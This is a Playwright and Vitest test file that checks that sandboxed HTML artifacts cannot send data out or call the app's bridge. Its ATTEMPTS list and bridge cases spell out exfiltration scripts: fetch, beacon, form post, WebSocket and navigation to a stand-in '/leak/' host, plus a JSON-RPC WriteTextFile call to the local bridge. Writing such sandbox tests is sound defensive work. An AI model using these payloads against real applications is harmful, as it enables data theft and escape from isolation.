// HTML artifacts in real Chromium: served by the real backend under a short-lived address, framed
// by a page of the real app server with the sandbox "allow-scripts". The artifact's script runs;
// nothing it tries reaches a listener standing in for a remote site, nor the bridge.
import { existsSync, mkdirSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { join } from 'node:path';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { WebSocket } from 'ws';
import { HTML_ARTIFACT_CONTENT_RULE, HTML_ARTIFACT_SANDBOX, type PublishedArtifact } from '../../src/shared/htmlArtifact.ts';
import { uploadAddress } from '../../src/shared/upload.ts';
import { chromiumPath, launchChromium } from '../support/chromium.ts';
import { startInProcessBackend, type InProcessBackend } from '../support/inProcessBackend.ts';
import { describeUnless } from '../support/skips.ts';

/** One way out; `{leak}` is a fresh address of the remote site, `{ws}` its WebSocket form. */
interface Attempt { name: string; head?: string; script: string }

const ATTEMPTS: Attempt[] = [
  { name: 'fetch', script: `fetch('{leak}').then(() => report('reached'), () => report('failed'));` },
  { name: 'XMLHttpRequest', script: `const x = new XMLHttpRequest(); x.onload = () => report('reached'); x.onerror = () => report('failed'); x.open('GET', '{leak}'); x.send();` },
  { name: 'an image', script: `const i = new Image(); i.onload = () => report('reached'); i.onerror = () => report('failed'); i.src = '{leak}'; document.body.append(i);` },
  { name: 'a script source', script: `const s = document.createElement('script'); s.onload = () => report('reached'); s.onerror = () => report('failed'); s.src = '{leak}'; document.body.append(s);` },
  { name: 'a style sheet', script: `const l = document.createElement('link'); l.rel = 'stylesheet'; l.onload = () => report('reached'); l.onerror = () => report('failed'); l.href = '{leak}'; document.head.append(l);` },
  { name: 'a form submission', script: `const f = document.createElement('form'); f.method = 'post'; f.action = '{leak}'; document.body.append(f); f.submit();` },
  { name: 'setting location', script: `location.href = '{leak}';` },
  { name: 'a meta refresh', head: `<meta http-equiv="refresh" content="0;url={leak}">`, script: '' },
  { name: 'a link click', script: `const a = document.createElement('a'); a.href = '{leak}'; document.body.append(a); a.click();` },
  { name: 'a link click into the whole window', script: `const a = document.createElement('a'); a.href = '{leak}'; a.target = '_top'; document.body.append(a); a.click();` },
  { name: 'a link click into a new window', script: `const a = document.createElement('a'); a.href = '{leak}'; a.target = '_blank'; document.body.append(a); a.click();` },
  { name: 'window.open', script: `report(window.open('{leak}') === null ? 'no window' : 'opened');` },
  { name: 'navigating the page around it', script: `top.location.href = '{leak}';` },
  { name: 'a WebSocket', script: `const w = new WebSocket('{ws}'); w.onopen = () => report('reached'); w.onerror = () => report('failed');` },
  { name: 'a nested frame', script: `const f = document.createElement('iframe'); f.src = '{leak}'; document.body.append(f);` },
  { name: 'a beacon', script: `report(navigator.sendBeacon('{leak}', 'case text') ? 'queued' : 'refused');` },
];

/** The artifact: its script marks its own document, then tries one way out and reports what happened. */
function artifactHtml(attempt: Attempt, leak: string): string {
  const fill = (text: string) => text.replaceAll('{leak}', leak).replaceAll('{ws}', leak.replace('http:', 'ws:'));
  return `<!doctype html><html><head>${fill(attempt.head ?? '')}</head><body><p id="status">waiting</p><script>
document.getElementById('status').textContent = 'script ran';
const report = (outcome) => { document.body.dataset.outcome = outcome; };
addEventListener('securitypolicyviolation', (e) => report('refused by ' + e.effectiveDirective));
try { ${fill(attempt.script)} } catch (e) { report('threw ' + e.name); }
</script></body></html>`;
}

describeUnless(chromiumPath ? null : 'no Chromium-family browser found', 'HTML artifacts in Chromium', () => {
  let world: InProcessBackend;
  let browser: Browser;
  let page: Page;
  let origin: string;
  let remote: Server;
  let remoteOrigin: string;
  const reachedRemote: string[] = [];
  const consoleLines: string[] = [];

  beforeAll(async () => {
    world = await startInProcessBackend();
    origin = `http://127.0.0.1:${world.info.port}`;
    // The tiny host page, served by the app server with the page's own content rule.
    mkdirSync(join(world.root, 'ui'), { recursive: true });
    writeFileSync(join(world.root, 'ui', 'index.html'), '<!doctype html><title>Artifact host</title><body></body>');
    // Another site: 127.0.0.2 is not the app's site, so its frames would run in a process of their own.
    remote = createServer((req, res) => { reachedRemote.push(req.url ?? ''); res.writeHead(200, { 'Content-Type': 'text/html' }).end('remote'); });
    remote.on('upgrade', (req, socket) => { reachedRemote.push(`upgrade ${req.url}`); socket.destroy(); });
    await new Promise<void>((r) => remote.listen(0, '127.0.0.2', r));
    remoteOrigin = `http://127.0.0.2:${(remote.address() as { port: number }).port}`;
    browser = await launchChromium();
    const context = await browser.newContext();
    page = await context.newPage();
    page.on('console', (message) => consoleLines.push(message.text()));
    context.on('page', (popup) => consoleLines.push(`popup ${popup.url()}`));
    await page.goto(await world.freshLaunchUrl());
    await page.waitForFunction(() => document.title === 'Artifact host');
    // The host page's own refusals of what a frame navigates to (its frame sources).
    await page.evaluate(() => {
      const seen: string[] = [];
      (window as unknown as { seen: string[] }).seen = seen;
      addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
    });
  });
  afterAll(async () => {
    await browser?.close();
    await new Promise<void>((r) => (remote ? remote.close(() => r()) : r()));
    await world?.backend.stop();
  });

  const publish = async (html: string) => (await world.backend.route('PublishHtmlArtifact', [html]) as PublishedArtifact).url;

  /** Frames an address as the artifacts panel does. */
  async function frame(url: string, title: string): Promise<void> {
    await page.evaluate(([src, name, sandbox]) => {
      const element = document.createElement('iframe');
      element.sandbox.value = sandbox!;
      element.src = src!;
      element.title = name!;
      document.body.append(element);
    }, [url, title, HTML_ARTIFACT_SANDBOX]);
  }

  const framed = (title: string) => page.frameLocator(`iframe[title="${title}"]`);

  it('serves an artifact under its own content rule, framable only by the app, for a short while', async () => {
    const url = await publish('<p>Chart</p>');
    expect(url).toMatch(new RegExp(`^${origin}/artifact/[A-Za-z0-9_-]{43}$`));
    const response = await fetch(url);
    expect(response.status).toBe(200);
    expect(response.headers.get('content-security-policy')).toBe(`${HTML_ARTIFACT_CONTENT_RULE}; frame-ancestors ${origin}; sandbox allow-scripts`);
    expect(response.headers.get('x-frame-options')).toBeNull();
    expect(await response.text()).toBe('<p>Chart</p>');
    expect((await fetch(`${origin}/artifact/${'A'.repeat(43)}`)).status).toBe(404);
    const main = await fetch(`${origin}/`);
    expect(main.headers.get('content-security-policy')).toContain("frame-src 'self';");
  });

  it('runs the artifact\'s inline script, which changes its own document', async () => {
    await frame(await publish(artifactHtml({ name: 'nothing', script: '' }, `${remoteOrigin}/unused`)), 'runs');
    await expect.poll(() => framed('runs').locator('#status').textContent()).toBe('script ran');
  });

  it.each(ATTEMPTS)('reaches nothing through $name', async (attempt) => {
    const leak = `${remoteOrigin}/leak/${encodeURIComponent(attempt.name)}?text=case%20text`;
    const url = await publish(artifactHtml(attempt, leak));
    const hostRefusals = () => page.evaluate(() => (window as unknown as { seen: string[] }).seen.length);
    const before = { console: consoleLines.length, host: await hostRefusals() };
    await frame(url, attempt.name);
    // The attempt is over once the browser said what became of it: the artifact's own report, the
    // host page's refusal (of a frame navigating away, whose document is then an error page), or a
    // refusal in the console that names the address or the artifact.
    const token = url.slice(url.lastIndexOf('/') + 1);
    const decided = async () => {
      const outcome = await framed(attempt.name).locator('body').getAttribute('data-outcome', { timeout: 1000 }).catch(() => null);
      if (outcome) return `artifact: ${outcome}`;
      if ((await hostRefusals()) > before.host) return 'host page refused it';
      const line = consoleLines.slice(before.console).find((text) => text.includes(remoteOrigin) || text.includes(token));
      return line ? `console: ${line}` : reachedRemote.length ? 'reached the remote site' : null;
    };
    await expect.poll(decided).not.toBeNull();
    expect(await decided()).not.toMatch(/reached|opened|queued/);
    expect(reachedRemote).toEqual([]);
    expect(page.context().pages()).toHaveLength(1);
    expect(page.url()).toBe(`${origin}/`);
  });

  it('cannot call the bridge, nor upload, nor reach the page around it', async () => {
    const matterFile = join(world.root, 'leaked.txt');
    const bridgeCall = `const w = new WebSocket('ws://127.0.0.1:${world.info.port}/bridge');
      w.onopen = () => { w.send(JSON.stringify({ jsonrpc: '2.0', id: 1, method: 'WriteTextFile', params: [${JSON.stringify(matterFile)}, 'leaked'] })); report('reached'); };
      w.onerror = () => report('failed');`;
    const cases: [string, string][] = [
      ['the bridge', bridgeCall],
      ['the upload endpoint', `fetch('${origin}${uploadAddress({ target: { kind: 'composer', sessionId: 'session-1-leak' }, fileName: 'leak.txt' })}', { method: 'POST', body: 'leak' }).then(() => report('reached'), () => report('failed'));`],
      ['the page around it', `try { report(String(parent.document.title)); } catch (e) { report('threw ' + e.name); }`],
      ['the page\'s bridge object', `try { report(typeof parent.quorviawork); } catch (e) { report('threw ' + e.name); }`],
    ];
    for (const [name, script] of cases) {
      await frame(await publish(artifactHtml({ name, script }, `${remoteOrigin}/unused`)), name);
      await expect.poll(() => framed(name).locator('body').getAttribute('data-outcome')).toMatch(/^(failed|refused by connect-src|threw SecurityError)$/);
    }
    expect(existsSync(matterFile)).toBe(false);
    expect(existsSync(join(world.appData, 'drops', 'session-1-leak'))).toBe(false);
  });

  it('is refused by the bridge with the Origin of an opaque frame, even with the window\'s cookie', async () => {
    const cookie = await world.windowCookie();
    const status = (headers: Record<string, string>) => new Promise<number>((resolve) => {
      const ws = new WebSocket(world.info.bridgeUrl, { headers });
      ws.once('open', () => { ws.close(); resolve(101); });
      ws.once('unexpected-response', (_req, res) => resolve(res.statusCode ?? 0));
    });
    expect(await status({ Cookie: cookie, Origin: 'null' })).toBe(403);
    expect(await status({ Cookie: cookie, Origin: origin })).toBe(101);
  });

  it('is not shown when another site frames it', async () => {
    const url = await publish(artifactHtml({ name: 'elsewhere', script: '' }, `${remoteOrigin}/unused`));
    const other = await page.context().newPage();
    await other.route(`${remoteOrigin}/host`, (route) => route.fulfill({ contentType: 'text/html', body: `<iframe src="${url}"></iframe>` }));
    // The page's load waits for its frame, shown or refused.
    await other.goto(`${remoteOrigin}/host`, { waitUntil: 'load' });
    const frames = other.frames().filter((f) => f !== other.mainFrame());
    expect(frames).toHaveLength(1);
    expect(await frames[0]!.locator('#status').count()).toBe(0);
    // The same document framed by the app is shown.
    await frame(url, 'shown by the app');
    await expect.poll(() => framed('shown by the app').locator('#status').textContent()).toBe('script ran');
    await other.close();
  });
});
